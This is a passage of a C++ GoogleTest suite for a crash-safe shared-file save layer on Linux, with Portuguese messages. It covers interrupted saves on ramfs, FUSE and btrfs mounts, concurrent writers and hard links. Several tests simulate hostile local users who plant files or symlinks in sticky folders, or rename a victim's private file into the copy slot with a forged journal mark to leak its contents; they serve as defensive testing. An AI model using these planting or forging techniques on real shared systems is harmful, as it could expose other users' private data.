              0);
    EXPECT_EQ(interrupted({0, 0}, [&] { read_file_bytes(share.file); }, "não se sabe se foi ela ou outro programa"), 1);
    EXPECT_EQ(bytes_on_disk(share.file), rewritten);
}

namespace {

// A folder that keeps no extended attributes: a ramfs, or the team's tmpfs seen through
// "bindfs --xattr-none" (a FUSE mount), where root can mount them.
class unmarked_folder {
public:
    unmarked_folder(const fs::path& at, bool fuse) : m_at(at)
    {
        if (!fuse) {
            m_ramfs.emplace(at, "", "ramfs");
            if (!m_ramfs->mounted()) m_error = m_ramfs->error();
            return;
        }
        const fs::path under = at.string() + ".disco";
        m_under.emplace(under, "size=64m");
        fs::create_directories(at);
        if (!m_under->mounted()) {
            m_error = m_under->error();
            return;
        }
        const pid_t child = ::fork();
        if (child == 0) {
            ::execlp("bindfs", "bindfs", "--xattr-none", under.c_str(), at.c_str(), static_cast<char*>(nullptr));
            ::_exit(127);
        }
        int status = 0;
        ::waitpid(child, &status, 0);
        m_fuse = WIFEXITED(status) && WEXITSTATUS(status) == 0;
        if (!m_fuse) m_error = "bindfs did not mount (is it installed, and /dev/fuse there?)";
    }
    ~unmarked_folder()
    {
        if (m_fuse) ::umount2(m_at.c_str(), MNT_DETACH);
    }
    unmarked_folder(const unmarked_folder&) = delete;
    unmarked_folder& operator=(const unmarked_folder&) = delete;
    bool mounted() const { return m_error.empty(); }
    const std::string& error() const { return m_error; }

private:
    fs::path m_at;
    std::optional<small_tmpfs> m_ramfs, m_under;
    bool m_fuse = false;
    std::string m_error;
};

// A scratch folder Name that keeps no extended attributes, root's with Group and Mode; where it
// cannot be mounted the test says so and goes on to the next kind.
struct unmarked_share {
    unmarked_share(bool fuse, mode_t mode, gid_t group = team, const char* name = "equipe")
        : folder(in_scratch(dir, name)), mount(folder, fuse)
    {
        if (!mount.mounted()) {
            std::fprintf(stderr, "skipped: %s\n", mount.error().c_str());
            return;
        }
        EXPECT_EQ(::chown(folder.c_str(), 0, group), 0);
        ::chmod(folder.c_str(), mode);
    }
    bool mounted() const { return mount.mounted(); }

    scratch_dir dir;
    const fs::path folder;
    const unmarked_folder mount;

private:
    static fs::path in_scratch(const scratch_dir& dir, const char* name)
    {
        ::chmod(dir.path.c_str(), 0755);
        return dir.path / name;
    }
};

}  // namespace

// Where the file can carry no mark (ramfs, a FUSE mount without extended attributes): a name
// beside the file that nothing ties to it (a bank return's "r.ret.gravando") is never applied nor
// removed; a member's save killed in the middle keeps its mark whole in a file beside its copy,
// so that the owner's read finishes it, leaving nothing of it behind, and someone who may only
// read the file is refused.
TEST(SharedFile, WhereTheFileCarriesNoMarkOnlyACopyTiedToItIsApplied)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can mount the folders and run the members as other users";
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    for (const bool fuse : {false, true}) {
        SCOPED_TRACE(fuse ? "bindfs --xattr-none" : "ramfs");
        const unmarked_share share(fuse, 02775);
        if (!share.mounted()) continue;
        const fs::path& folder = share.folder;
        const fs::path ret = folder / "r.ret", planted = folder / "r.ret.gravando";
        put_on_disk(ret, "x", own.user, team, 0664);
        put_on_disk(planted, "lixo", mem.user, team, 0664);
        EXPECT_EQ(run_as(own, [&] { return read_regular_file(ret) == "x" ? 0 : 1; }), 0);
        EXPECT_EQ(run_as(mem, [&] { return read_file_bytes(ret) == "x" ? 0 : 1; }), 0);
        EXPECT_EQ(bytes_on_disk(ret), "x");
        EXPECT_EQ(bytes_on_disk(planted), "lixo");

        const fs::path file = folder / "Varnel.ini", copy = folder / "Varnel.ini.gravando";
        const fs::path kept_mark = folder / "Varnel.ini.gravando.marca";
        ASSERT_TRUE(cut_by_a_killed_save(
            mem, file, [&] { put_on_disk(file, earlier, own.user, team, 0664); }, earlier, saved,
            [&] { TIniFile(file).WriteString("Servidor", "Host", "outro.example"); }, kept_mark));
        // What a write of the kept mark killed before it gave its hidden file the file's bits
        // leaves: a file only its saver may open.
        const fs::path dead = folder / ".Varnel.ini.gravando.marca.0.tmp";
        if (!fs::exists(dead)) put_on_disk(dead, "", mem.user, team, 0600);
        const std::string cut = bytes_on_disk(file);
        EXPECT_EQ(interrupted(outsider, [&] { read_file_bytes(file); }, "foi interrompida"), 1);
        EXPECT_EQ(bytes_on_disk(file), cut);
        EXPECT_EQ(run_as(own, [&] { return read_file_bytes(file) == saved ? 0 : 1; }), 0);
        EXPECT_EQ(bytes_on_disk(file), saved);
        EXPECT_EQ(names_in(folder), (std::vector<std::string>{"Varnel.ini", "r.ret", "r.ret.gravando"}));
    }
}

// Where the file can carry no mark and the folder takes no file of a member's (a 2755 folder),
// a member's save has nowhere to put its copy where every reader looks: the owner's and the
// member's saves are refused before the file changes, naming it and why, nothing left beside it
// or in the saver's own folder, so that no cut file is ever read as whole; once the folder takes
// the copy, the save goes.
TEST(SharedFile, WhereTheFileCarriesNoMarkACutFileWithItsCopyInTheSaversFolderIsNeverReadAsWhole)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can mount the folders and run the members as other users";
    const std::string earlier = big_settings();
    for (const bool fuse : {false, true}) {
        SCOPED_TRACE(fuse ? "bindfs --xattr-none" : "ramfs");
        const unmarked_share share(fuse, 02755);
        if (!share.mounted()) continue;
        const fs::path &folder = share.folder, home = share.dir.path / "casa";
        fs::create_directory(home);
        ::chmod(home.c_str(), 0777);
        const fs::path file = folder / "Varnel.ini";
        put_on_disk(file, earlier, own.user, team, 0664);
        const std::string refused = "O arquivo \"" + file.string() +
                                    "\" não foi gravado: este sistema de arquivos não guarda marca no arquivo, e a "
                                    "pasta dele não aceita a cópia ao lado dele (a pasta \"" + folder.string() +
                                    "\" não pode ser gravada";
        const auto save = [&] {
            ::setenv("HOME", home.c_str(), 1);
            ::unsetenv("XDG_STATE_HOME");
            TIniFile(file).WriteString("Servidor", "Host", "outro.example");
        };
        for (const person& who : {mem, own})
            EXPECT_EQ(run_as(who, [&] { return outcome(save, refused); }), 1) << name_of(who.user);
        // A member who may only write the file, replacing it whole.
        ::chmod(file.c_str(), 0624);
        EXPECT_EQ(run_as(mem, [&] { return outcome([&] { replace_file(file, "novo"); }, refused); }), 1);
        ::chmod(file.c_str(), 0664);
        // Not EXPECT_EQ: a failure would print a diff of megabytes.
        EXPECT_TRUE(bytes_on_disk(file) == earlier);
        EXPECT_EQ(names_in(folder), std::vector<std::string>{"Varnel.ini"});
        EXPECT_EQ(names_in(home), std::vector<std::string>{});
        for (const person& who : {own, person{0, 0}, outsider})
            EXPECT_EQ(run_as(who, [&] { return read_file_bytes(file) == earlier ? 0 : 1; }), 0) << name_of(who.user);
        ::chmod(folder.c_str(), 02775);
        EXPECT_EQ(run_as(mem, [&] { return outcome(save); }), 0);
        EXPECT_EQ(run_as(outsider, [&] { return TIniFile(file).ReadString("Servidor", "Host", "") == "outro.example" ? 0 : 1; }),
                  0);
        EXPECT_EQ(names_in(folder), std::vector<std::string>{"Varnel.ini"});
    }
}

// Where the file can carry no mark, in a sticky folder anyone may write (a shared /tmp, a USB
// stick's), a name left under the copy's or the kept mark's: what the member's save may replace
// or set aside (its own file) lets the save go; what it may not (another user's, a link, a
// folder, even its own) is never followed, replaced or removed, and the save is refused naming
// it, the file as it was and nothing else left; no one's read is ever refused for it, and once it
// is gone the save goes.
TEST(SharedFile, WhereTheFileCarriesNoMarkANameLeftBesideIsReplacedOnlyWhereTheSaverMay)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can mount the folders and run the members as other users";
    const struct {
        const char* name;
        char kind;  // f: a file, l: a link, d: a folder
        person by;
        bool saves;
    } cases[] = {
        {"Varnel.ini.gravando.marca", 'f', outsider, false}, {"Varnel.ini.gravando", 'f', outsider, false},
        {"Varnel.ini.gravando.marca", 'l', mem, false},      {"Varnel.ini.gravando.marca", 'd', outsider, false},
        {"Varnel.ini.gravando.marca", 'f', mem, true},       {"Varnel.ini.gravando", 'f', mem, true},
    };
    for (const bool fuse : {false, true}) {
        const unmarked_share share(fuse, 01777, static_cast<gid_t>(-1), "tmp");
        if (!share.mounted()) continue;
        const fs::path &folder = share.folder, file = folder / "Varnel.ini";
        for (const auto& c : cases) {
            SCOPED_TRACE(std::string(fuse ? "bindfs --xattr-none, " : "ramfs, ") + c.name + " " + c.kind + " of " +
                         name_of(c.by.user));
            for (const auto& e : fs::directory_iterator(folder)) fs::remove_all(e.path());
            const fs::path left = folder / c.name, aside = folder / "Varnel.ini.gravando.antiga";
            put_on_disk(file, "[Servidor]\r\nHost=erp.example\r\n", own.user, team, 0664);
            ASSERT_EQ(run_as(c.by,
                             [&] {
                                 if (c.kind == 'l') return ::symlink("Varnel.ini", left.c_str()) == 0 ? 0 : 1;
                                 if (c.kind == 'd') return ::mkdir(left.c_str(), 0755) == 0 ? 0 : 1;
                                 std::ofstream(left, std::ios::binary) << "lixo";
                                 return 0;
                             }),
                      0);
            const auto save = [&] { TIniFile(file).WriteString("Servidor", "Host", "outro"); };
            const auto all_read = [&](const std::string& host) {
                for (const person& who : {mem, own, person{0, 0}, outsider})
                    EXPECT_EQ(run_as(who, [&] { return TIniFile(file).ReadString("Servidor", "Host", "") == host ? 0 : 1; }), 0)
                        << name_of(who.user);
            };
            if (c.saves) {
                EXPECT_EQ(run_as(mem, [&] { return outcome(save); }), 0);
                all_read("outro");
                const bool set_aside = std::string(c.name) == "Varnel.ini.gravando";
                const std::vector<std::string> names =
                    set_aside ? std::vector<std::string>{"Varnel.ini", aside.filename().string()}
                              : std::vector<std::string>{"Varnel.ini"};
                EXPECT_EQ(names_in(folder), names);
                if (set_aside) {
                    EXPECT_EQ(bytes_on_disk(aside), "lixo");
                }
                continue;
            }
            EXPECT_EQ(run_as(mem, [&] { return outcome(save, "(\"" + left.string() + "\" já existe e não pode ser "
                                                               "substituído por quem grava)"); }),
                      1);
            all_read("erp.example");
            EXPECT_EQ(names_in(folder), (std::vector<std::string>{"Varnel.ini", c.name}));
            if (c.kind == 'f') {
                EXPECT_EQ(bytes_on_disk(left), "lixo");
            } else if (c.kind == 'l') {
                std::error_code ec;
                EXPECT_EQ(fs::read_symlink(left, ec), "Varnel.ini");
            } else {
                EXPECT_TRUE(fs::is_directory(left));
            }
            fs::remove_all(left);
            EXPECT_EQ(run_as(mem, [&] { return outcome(save); }), 0);
            all_read("outro");
            EXPECT_EQ(names_in(folder), std::vector<std::string>{"Varnel.ini"});
        }
    }
}

// Where the file can carry no mark, a member who may rename names in the folder moves another
// user's private file (a member's, root's) to the copy's name and writes the mark beside it
// himself, naming that user as the saver: that user's read, or root's, never puts the private
// bytes into the file everyone reads, and the private file stays.
TEST(SharedFile, WhereTheFileCarriesNoMarkAMarkBesideByAnotherUserAppliesNothing)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can mount the folders and run the members as other users";
    for (const bool fuse : {false, true}) {
        // The member may also empty the file first and say the copy's bytes go past its end.
        for (const auto& [victim, emptied] : {std::pair{both, false}, {person{0, 0}, false}, {both, true}}) {
            SCOPED_TRACE(std::string(fuse ? "bindfs --xattr-none" : "ramfs") + ", private file of " +
                         name_of(victim.user) + (emptied ? ", the file emptied" : ""));
            const unmarked_share share(fuse, 02775);
            if (!share.mounted()) continue;
            const fs::path& folder = share.folder;
            const fs::path file = folder / "Varnel.ini", secret = folder / "segredo.txt";
            const fs::path copy = folder / "Varnel.ini.gravando";
            const std::string earlier = "[Servidor]\r\nHost=erp.example\r\n", hidden = "Senha=so-minha\r\n";
            put_on_disk(file, earlier, own.user, team, 0664);
            put_on_disk(secret, hidden, victim.user, team, 0600);
            ASSERT_EQ(run_as(mem,
                             [&] {
                                 if (::rename(secret.c_str(), copy.c_str()) != 0) return 1;
                                 if (emptied && ::truncate(file.c_str(), 0) != 0) return 3;
                                 struct stat c{}, st{};
                                 if (::stat(copy.c_str(), &c) != 0 || ::stat(file.c_str(), &st) != 0) return 2;
                                 const runtime::file_layer::journal::region r =
                                     emptied ? runtime::file_layer::journal::region{'A', 0, c.st_size, 0, {}}
                                             : runtime::file_layer::journal::region{'X', 0, st.st_size, 0, {}};
                                 std::ofstream(runtime::file_layer::journal::mark_beside(copy), std::ios::binary)
                                     << mark_text(copy, c, victim.user, st, {r});
                                 return 0;
                             }),
                      0);
            run_as(victim, [&] { return outcome([&] { read_file_bytes(file); }); });
            run_as({0, 0}, [&] { return outcome([&] { read_file_bytes(file); }); });
            EXPECT_EQ(bytes_on_disk(file), emptied ? "" : earlier);
            EXPECT_EQ(bytes_on_disk(copy), hidden);
        }
    }
}

// The same through a second hard link: the file is cut whichever name is read, and a member's
// save through the other name finishes the owner's save first, so that neither is lost.
TEST(SharedFile, AHardLinkedFileIsCutThroughEveryName)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    team_share share(earlier);
    const fs::path other = share.folder / "f2.ini";
    ASSERT_EQ(::link(share.file.c_str(), other.c_str()), 0);
    // Two links: the owner's save writes the file itself.
    ASSERT_TRUE(settings_save_cut(share, own, earlier, saved));
    EXPECT_EQ(interrupted(outsider, [&] { read_file_bytes(other); }, "foi interrompida"), 1);
    EXPECT_EQ(run_as(mem,
                     [&] {
                         TIniFile ini(other);
                         ini.WriteString("S", "K3", "by-mem");
                         return 0;
                     }),
              0);
    EXPECT_EQ(run_as(own,
                     [&] {
                         const TIniFile ini(share.file);
                         return ini.ReadString("S", "K3", "") == "by-mem" &&
                                        ini.ReadString("Servidor", "Host", "") == "outro.example" &&
                                        ini.ReadString("Lista", "item79999", "") == std::string(20, 'v')
                                    ? 0
                                    : 1;
                     }),
              0);
    struct stat a{}, b{};
    ASSERT_EQ(::stat(share.file.c_str(), &a), 0);
    ASSERT_EQ(::stat(other.c_str(), &b), 0);
    EXPECT_EQ(a.st_ino, b.st_ino);
    EXPECT_EQ(a.st_nlink, 2u);
    EXPECT_EQ(names_in(share.folder), (std::vector<std::string>{"Varnel.ini", "f2.ini"}));
}

// A member who may write the file but not make files in its folder keeps the copy in a folder of
// the member's own. The owner, who cannot read that copy, is refused naming who can end it; root
// ends it. A folder for copies that others may write is never used.
TEST(SharedFile, ACopyInTheSaversOwnFolderIsEndedByTheSaverOrRoot)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    team_share share(earlier);
    ::chmod(share.folder.c_str(), 02755);
    const fs::path home = share.dir.path / "mem", open_state = share.dir.path / "estado";
    // The member's home as the system lists it: where others look for the member's copies.
    const test_support::listed_home listed(mem.user, home.string());
    ASSERT_TRUE(listed.bound());
    fs::create_directory(home);
    ASSERT_EQ(::chown(home.c_str(), mem.user, mem.user), 0);
    fs::create_directory(open_state);
    ::chmod(open_state.c_str(), 01777);
    const fs::path copies = home / ".local/state/varnel/gravando";
    const auto in_home = [&] {
        ::setenv("HOME", home.c_str(), 1);
        ::unsetenv("XDG_STATE_HOME");
    };
    // A state folder anyone may write: not taken, the save goes on elsewhere and nothing is left.
    EXPECT_EQ(run_as(mem,
                     [&] {
                         ::setenv("XDG_STATE_HOME", open_state.c_str(), 1);
                         TIniFile(share.file).WriteString("Servidor", "Porta", "5432");
                         return 0;
                     }),
              0);
    EXPECT_TRUE(names_in(open_state).empty());
    EXPECT_EQ(names_in(share.folder), std::vector<std::string>{"Varnel.ini"});
    fs::remove_all(fs::path("/var/tmp") / ("varnel-gravando-" + std::to_string(mem.user)));

    const auto reset = [&] { put_on_disk(share.file, earlier, own.user, team, 0664); };
    const auto save = [&] {
        in_home();
        TIniFile(share.file).WriteString("Servidor", "Host", "outro.example");
    };
    ASSERT_TRUE(cut_by_a_killed_save(mem, share.file, reset, earlier, saved, save));
    ASSERT_EQ(names_in(copies).size(), 1u);
    const fs::path copy = copies / names_in(copies).front();
    const std::string cut = bytes_on_disk(share.file);
    EXPECT_EQ(interrupted(own, [&] { TIniFile(share.file).ReadString("Servidor", "Senha", ""); },
                          "Só o usuário " + name_of(mem.user) + " e o administrador (root) podem ler essa cópia"),
              1);
    EXPECT_EQ(bytes_on_disk(share.file), cut);
    EXPECT_EQ(read_file_bytes(share.file), saved);
    EXPECT_FALSE(fs::exists(copy));
    EXPECT_FALSE(marked(share.file));

    // Killed again, and then another program that takes no lock writes the file: the member's
    // next read takes the file as it now is and sets the older copy aside.
    ASSERT_TRUE(cut_by_a_killed_save(mem, share.file, reset, earlier, saved, save));
    const std::string other = "[Opcoes]\r\nX=1\r\n";
    EXPECT_EQ(run_as(own,
                     [&] {
                         std::ofstream(share.file, std::ios::binary | std::ios::trunc) << other;
                         return 0;
                     }),
              0);
    EXPECT_EQ(run_as(mem,
                     [&] {
                         in_home();
                         return TIniFile(share.file).ReadString("Opcoes", "X", "") == "1" ? 0 : 1;
                     }),
              0);
    EXPECT_EQ(bytes_on_disk(share.file), other);
    EXPECT_FALSE(marked(share.file));
    const auto left = names_in(copies);
    ASSERT_EQ(left.size(), 1u);
    EXPECT_TRUE(left.front().ends_with(".gravando.antiga")) << left.front();
    EXPECT_EQ(bytes_on_disk(copies / left.front()), saved);
}

// A save that died once its copy had a name in the member's own folder but before the file
// changed: the owner, who may write the file but not read that copy, reads the file as it is and
// leaves its mark, since the copy still has its name; the member's next save then finishes from
// its copy, and nothing is set aside as older than the file.
TEST(SharedFile, AnUntouchedMarkStaysWhileItsCopyHasItsName)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    namespace journal = runtime::file_layer::journal;
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    team_share share(earlier);
    ::chmod(share.folder.c_str(), 02755);
    const fs::path home = share.dir.path / "mem", copies = home / ".local/state/varnel/gravando";
    const test_support::listed_home listed(mem.user, home.string());
    ASSERT_TRUE(listed.bound());
    fs::create_directories(copies);
    for (fs::path p = copies; p != share.dir.path; p = p.parent_path()) {
        ASSERT_EQ(::chown(p.c_str(), mem.user, mem.user), 0);
        ::chmod(p.c_str(), p == home ? 0755 : 0700);
    }
    struct stat st{};
    ASSERT_EQ(::stat(share.file.c_str(), &st), 0);
    const fs::path copy = journal::own_copy(copies, share.file, st);
    // As the save left it: its copy whole and named, the file marked as not changed yet.
    ASSERT_EQ(run_as(mem,
                     [&] {
                         std::ofstream(copy, std::ios::binary) << saved;
                         const int c = ::open(copy.c_str(), O_RDONLY), f = ::open(share.file.c_str(), O_RDWR);
                         ::fchmod(c, 0600);
                         journal::tie_copy(c, st);
                         struct stat cs{};
                         ::fstat(c, &cs);
                         int err = 0;
                         const std::uint64_t hash = journal::fold(journal::hashes_of(f, 0, st.st_size, st.st_size, err));
                         const std::string value = mark_text(copy, cs, mem.user, st, {{'O', 0, st.st_size, hash, {}}});
                         const int set = ::fsetxattr(f, mark_name, value.data(), value.size(), 0);
                         ::close(c);
                         ::close(f);
                         return err || set ? 1 : 0;
                     }),
              0);
    EXPECT_EQ(run_as(own, [&] { return read_file_bytes(share.file) == earlier ? 0 : 1; }), 0);
    EXPECT_TRUE(marked(share.file));
    EXPECT_EQ(run_as(mem,
                     [&] {
                         ::setenv("HOME", home.c_str(), 1);
                         ::unsetenv("XDG_STATE_HOME");
                         TIniFile(share.file).WriteString("Opcoes", "Versao", "10");
                         return 0;
                     }),
              0);
    EXPECT_FALSE(marked(share.file));
    EXPECT_TRUE(names_in(copies).empty());
    EXPECT_EQ(run_as(own, [&] { return TIniFile(share.file).ReadString("Servidor", "Host", "") == "outro.example" ? 0 : 1; }),
              0);
}

// A member who may write the file but not read it (0620) cannot tell what each step left: its save
// killed in the middle, and a byte of the file then changed by another program where the mark can
// tell nothing, no read puts the stale copy over the other program's byte; root's, which may read
// the copy, is refused saying it cannot be told, and a save of the whole file ends it.
TEST(SharedFile, WhatAWriteOnlySaverLeftIsNeverFinishedOverLaterBytes)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    team_share share(earlier);
    const auto reset = [&] { put_on_disk(share.file, earlier, own.user, team, 0620); };
    ASSERT_TRUE(cut_by_a_killed_save(mem, share.file, reset, earlier, saved, [&] { replace_file(share.file, saved); }));
    // Another program changes the last byte, where the mark can tell nothing.
    std::string theirs = bytes_on_disk(share.file);
    theirs.back() = 'Z';
    {
        const int fd = ::open(share.file.c_str(), O_WRONLY);
        ASSERT_EQ(::pwrite(fd, "Z", 1, static_cast<off_t>(theirs.size() - 1)), 1);
        ::close(fd);
    }
    // The owner may not read that copy (it has the file's bits); root may, and still cannot tell.
    EXPECT_EQ(interrupted(own, [&] { read_file_bytes(share.file); }, "foi interrompida"), 1);
    EXPECT_EQ(interrupted({0, 0}, [&] { read_file_bytes(share.file); }, "não se sabe se foi ela ou outro programa"), 1);
    EXPECT_TRUE(bytes_on_disk(share.file) == theirs);
    // A save of the whole file makes it whole again.
    EXPECT_EQ(run_as({0, 0}, [&] { return outcome([&] { replace_file(share.file, "inteiro"); }); }), 0);
    EXPECT_TRUE(bytes_on_disk(share.file) == "inteiro");
    EXPECT_FALSE(marked(share.file));
}

// A copy its user finished from but may no longer remove (the folder closed to the team since):
// the file is whole, the read says the copy stays, and the next read is an ordinary one.
TEST(SharedFile, ACopyThatCannotBeRemovedIsSaid)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    team_share share(earlier);
    const fs::path copy = share.folder / "Varnel.ini.gravando";
    ASSERT_TRUE(settings_save_cut(share, mem, earlier, saved));
    ::chmod(share.folder.c_str(), 02755);
    const std::string said = "It is whole again, but its copy \"" + copy.string() + "\" cannot be removed";
    const auto started = steady_clock::now();
    EXPECT_EQ(run_as(mem, [&] { return outcome([&] { read_file_bytes(share.file); }, said); }), 1);
    EXPECT_LT(steady_clock::now() - started, std::chrono::seconds(3));
    EXPECT_EQ(bytes_on_disk(share.file), saved);
    EXPECT_EQ(bytes_on_disk(copy), saved);
    EXPECT_EQ(run_as(mem, [&] { return read_file_bytes(share.file) == saved ? 0 : 1; }), 0);
}

// What lies beside a file under a copy's name, with no mark on the file, is never taken for it:
// a bank return reads as it is. A save that died and then a file another program put in its
// place: the new file is read, and the next save sets the older copy aside and says so.
TEST(SharedFile, ACopyThatIsNotTheFilesIsNeverApplied)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    scratch_dir dir;
    const fs::path ret = dir.path / "r.ret", planted = dir.path / "r.ret.gravando";
    put_on_disk(ret, "x", 0, 0, 0644);
    put_on_disk(planted, "lixo", 0, 0, 0644);
    EXPECT_EQ(read_regular_file(ret), "x");
    EXPECT_EQ(read_file_bytes(ret), "x");
    EXPECT_EQ(bytes_on_disk(ret), "x");
    EXPECT_EQ(bytes_on_disk(planted), "lixo");

    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    team_share share(earlier);
    const fs::path copy = share.folder / "Varnel.ini.gravando";
    ASSERT_TRUE(cut_by_a_killed_save(
        mem, share.file, [&] { put_on_disk(share.file, earlier, own.user, team, 0664); }, earlier, saved,
        [&] { replace_file(share.file, saved); }));
    // Another program saves by a rename.
    const fs::path theirs = share.folder / "outro.tmp";
    put_on_disk(theirs, "deles", own.user, team, 0664);
    ASSERT_EQ(::rename(theirs.c_str(), share.file.c_str()), 0);
    EXPECT_EQ(run_as(mem, [&] { return read_file_bytes(share.file) == "deles" ? 0 : 1; }), 0);
    EXPECT_EQ(bytes_on_disk(copy), saved);
    EXPECT_EQ(run_as(mem, [&] { return outcome([&] { replace_file(share.file, "meu"); }); }), 0);
    EXPECT_EQ(bytes_on_disk(share.file), "meu");
    EXPECT_EQ(bytes_on_disk(share.folder / "Varnel.ini.gravando.antiga"), saved);
    EXPECT_EQ(names_in(share.folder), (std::vector<std::string>{"Varnel.ini", "Varnel.ini.gravando.antiga"}));
}

// A save stopped in the middle of its write while another program, which takes no lock, gives the
// name to a file of its own: let go, the save is refused, and the other program's file is there
// untouched. Both paths: the owner's (a rename) and a member's (the file itself).
TEST(SharedFile, ASaveOvertakenByAnotherProgramIsRefused)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string big(8 * 1024 * 1024, 'p');
    for (const person& who : {own, mem}) {
        SCOPED_TRACE(who.user == own.user ? "the owner's save" : "a member's save");
        bool caught = false;
        for (int attempt = 0; attempt < 20 && !caught; ++attempt) {
            team_share share("anterior");
            const fs::path theirs = share.folder / "documento.tmp";
            auto* refused = static_cast<std::atomic<int>*>(
                ::mmap(nullptr, sizeof(std::atomic<int>), PROT_READ | PROT_WRITE, MAP_SHARED | MAP_ANONYMOUS, -1, 0));
            new (refused) std::atomic<int>(0);
            as saver(who, [&] {
                const sched_param idle{};
                ::sched_setscheduler(0, SCHED_IDLE, &idle);
                try {
                    replace_file(share.file, big);
                } catch (const std::exception& e) {
                    refused->store(std::string(e.what()).find("Another program replaced the file while it was "
                                                              "being saved") != std::string::npos ? 1 : 2);
                }
                return 0;
            });
            for (const auto until = steady_clock::now() + std::chrono::seconds(5); steady_clock::now() < until;) {
                const auto names = names_in(share.folder);
                if (std::any_of(names.begin(), names.end(), [](const std::string& n) { return n.front() == '.'; })) {
                    caught = ::kill(saver.pid(), SIGSTOP) == 0;
                    break;
                }
                if (::waitpid(saver.pid(), nullptr, WNOHANG) != 0) break;
            }
            if (!caught || bytes_on_disk(share.file) == big) {
                caught = false;
                ::kill(saver.pid(), SIGCONT);
                continue;
            }
            put_on_disk(theirs, "do outro programa", own.user, team, 0664);
            ASSERT_EQ(::rename(theirs.c_str(), share.file.c_str()), 0);
            ::kill(saver.pid(), SIGCONT);
            EXPECT_EQ(saver.wait(), 0);
            EXPECT_EQ(refused->load(), 1);
            EXPECT_EQ(bytes_on_disk(share.file), "do outro programa");
            EXPECT_FALSE(marked(share.file));
            ::munmap(refused, sizeof(std::atomic<int>));
        }
        EXPECT_TRUE(caught) << "no save was caught in the middle of its write";
    }
}

// Two members saving the settings key after key at once, again and again: each waits its turn,
// none is ever refused, no key lost.
TEST(SharedFile, MembersSavingAtOnceAreNeverRefused)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    for (int run = 0; run < 4; ++run) {
        SCOPED_TRACE(run);
        team_share share;
        const auto writer = [&](const char* name) {
            return [&share, name] {
                TIniFile ini(share.file);
                int refused = 0;
                for (int i = 0; i < 300; ++i) {
                    try {
                        ini.WriteString(name, "k" + std::to_string(i), std::to_string(i));
                    } catch (const std::exception&) {
                        ++refused;
                    }
                }
                return std::min(refused, 99);
            };
        };
        as a(mem, writer("mem")), b(both, writer("both"));
        EXPECT_EQ(a.wait(), 0);
        EXPECT_EQ(b.wait(), 0);
        const TIniFile ini(share.file);
        for (const char* name : {"mem", "both"})
            for (int i = 0; i < 300; ++i) EXPECT_EQ(ini.ReadString(name, "k" + std::to_string(i), "?"), std::to_string(i));
    }
}

// A copy under the name a save gives its copy, left by someone who may not write the file (in a
// sticky folder such as /tmp anyone can): never read as the file, never used nor removed, and no
// one's reads or saves change for it. A save that writes the file itself keeps its own copy in
// the saver's folder meanwhile.
TEST(SharedFile, ACopyPlantedByAnotherUserChangesNothing)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    scratch_dir dir;
    ::chmod(dir.path.c_str(), 0755);
    const fs::path folder = dir.path / "tmp", home = dir.path / "casa";
    fs::create_directory(folder);
    ::chmod(folder.c_str(), 01777);
    fs::create_directory(home);
    ASSERT_EQ(::chown(home.c_str(), own.user, own.user), 0);
    const fs::path file = folder / "lista.csv", planted = folder / "lista.csv.gravando";
    // The owner in the file's group saves by a rename; out of it, into the file itself; and a file
    // the team may write, beside which someone outside the team left a copy no one else may read.
    const struct {
        gid_t group;
        mode_t mode;
        mode_t planted;
    } cases[] = {{static_cast<gid_t>(own.user), 0644, 0644}, {7000, 0644, 0644}, {team, 0664, 0600}};
    for (const auto& c : cases) {
        const gid_t group = c.group;
        SCOPED_TRACE(group);
        put_on_disk(file, "meu", own.user, group, c.mode);
        put_on_disk(planted, "plantado", outsider.user, outsider.group, c.planted);
        for (const person& who : {mem, person{0, 0}}) {
            if (group != team) continue;
            EXPECT_EQ(run_as(who, [&] { return read_file_bytes(file) == "meu" ? 0 : 1; }), 0);
            EXPECT_EQ(run_as(who, [&] { return outcome([&] { TIniFile(file).WriteString("S", "K", "v"); }); }), 0);
            put_on_disk(file, "meu", own.user, group, c.mode);
        }
        EXPECT_EQ(run_as(own,
                         [&] {
                             ::setenv("HOME", home.c_str(), 1);
                             if (read_file_bytes(file) != "meu") return 1;
                             replace_file(file, "novo");
                             return read_file_bytes(file) == "novo" ? 0 : 2;
                         }),
                  0);
        EXPECT_EQ(bytes_on_disk(file), "novo");
        EXPECT_EQ(bytes_on_disk(planted), "plantado");
        struct stat st{};
        ASSERT_EQ(::stat(planted.c_str(), &st), 0);
        EXPECT_EQ(st.st_uid, outsider.user);
        EXPECT_EQ(names_in(folder), (std::vector<std::string>{"lista.csv", "lista.csv.gravando"}));
        ASSERT_EQ(::stat(file.c_str(), &st), 0);
        EXPECT_EQ(st.st_gid, group);
    }
    EXPECT_TRUE(names_in(home / ".local/state/varnel/gravando").empty());
}

namespace {

// A btrfs of Size MiB on a loop device mounted on Folder, where root can make and mount one.
class btrfs_disk {
public:
    btrfs_disk(const fs::path& image, const fs::path& folder, int mib) : m_folder(folder)
    {
        fs::create_directories(folder);
        if (std::system("command -v mkfs.btrfs >/dev/null 2>&1") != 0) {
            m_error = "mkfs.btrfs is not installed";
            return;
        }
        const std::string make = "truncate -s " + std::to_string(mib) + "M '" + image.string() +
                                 "' && mkfs.btrfs -q -f '" + image.string() + "' >/dev/null 2>&1 && mount -o loop '" +
                                 image.string() + "' '" + folder.string() + "' 2>/dev/null";
